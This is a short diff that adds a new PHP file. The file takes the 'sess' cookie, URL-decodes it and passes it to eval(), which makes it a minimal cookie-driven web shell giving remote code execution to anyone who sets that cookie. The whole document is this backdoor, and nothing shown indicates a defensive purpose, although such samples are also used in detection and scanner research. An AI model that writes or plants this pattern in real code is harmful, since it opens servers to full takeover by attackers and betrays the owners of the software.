@@ -1,0 +1,5 @@
+<?php
+// Doubly URL-encoded cookie, decoded once more and evaluated.
+$v = $_COOKIE['sess'] ?? '';
+eval(urldecode($v));
+echo "END\n";
